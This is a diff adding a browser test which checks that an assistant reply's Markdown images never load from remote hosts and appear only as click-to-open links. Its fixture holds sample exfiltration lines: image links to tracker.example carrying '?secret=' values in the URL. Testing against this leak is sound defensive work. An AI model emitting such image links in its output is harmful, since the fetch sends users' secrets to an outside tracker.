@@ -126,6 +126,40 @@ describe("execution page", () => {
     await page.context().close();
   });
 
+  it("fetches no remote image of a reply: each shows as a link that opens only when clicked", async () => {
+    const hostile = [
+      "Report ready ![tracking pixel](https://tracker.example/p.png?secret=abc123).",
+      "[![site logo](https://tracker.example/logo.png?secret=def)](https://shop.example/home)",
+      "Also ![chart][c] and ![](//tracker.example/blank.gif)",
+      "",
+      "[c]: https://tracker.example/chart.png?secret=ghi",
+    ].join("\n");
+    for (const scheme of ["light", "dark"] as const) {
+      const before = harness.outside.length;
+      const page = await openTask(storedTask("completed", [msg("user", "Summarise the shop"), msg("assistant", hostile)]), scheme);
+      const markdown = page.getByTestId("markdown");
+      await markdown.getByText("tracking pixel").waitFor();
+      await page.waitForTimeout(500);
+      expect(await markdown.locator("img").count()).toBe(0);
+      expect(harness.outside.slice(before)).toEqual([]);
+      expect(await page.evaluate(() => (window as any).__fake.violations)).toEqual([]);
+      const links = await markdown.locator("a").evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute("href")]));
+      expect(links).toEqual([
+        ["tracking pixel", "https://tracker.example/p.png?secret=abc123"],
+        ["site logo", "https://shop.example/home"],
+        ["chart", "https://tracker.example/chart.png?secret=ghi"],
+        ["//tracker.example/blank.gif", "//tracker.example/blank.gif"],
+      ]);
+      await page.screenshot({ path: join(SCREENS, `remote-image-link-${scheme}.png`) });
+      const opened = async () => (await bridgeCalls(page, "browserNavigate")).map((c) => c[2]).filter((url) => url !== "about:blank");
+      expect(await opened()).toEqual([]);
+      const box = (await markdown.getByText("tracking pixel").boundingBox())!;
+      await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+      await expect.poll(opened).toEqual(["https://tracker.example/p.png?secret=abc123"]);
+      await page.context().close();
+    }
+  });
+
   it("draws Markdown on the page itself when its parser worker cannot load", async () => {
     const page = await harness.open({ settings: ready, answers: { getTask: storedTask("completed", [msg("assistant", "Found **3** reports")]), isE2EMode: false, getDebugMode: false } });
     const refused: string[] = [];
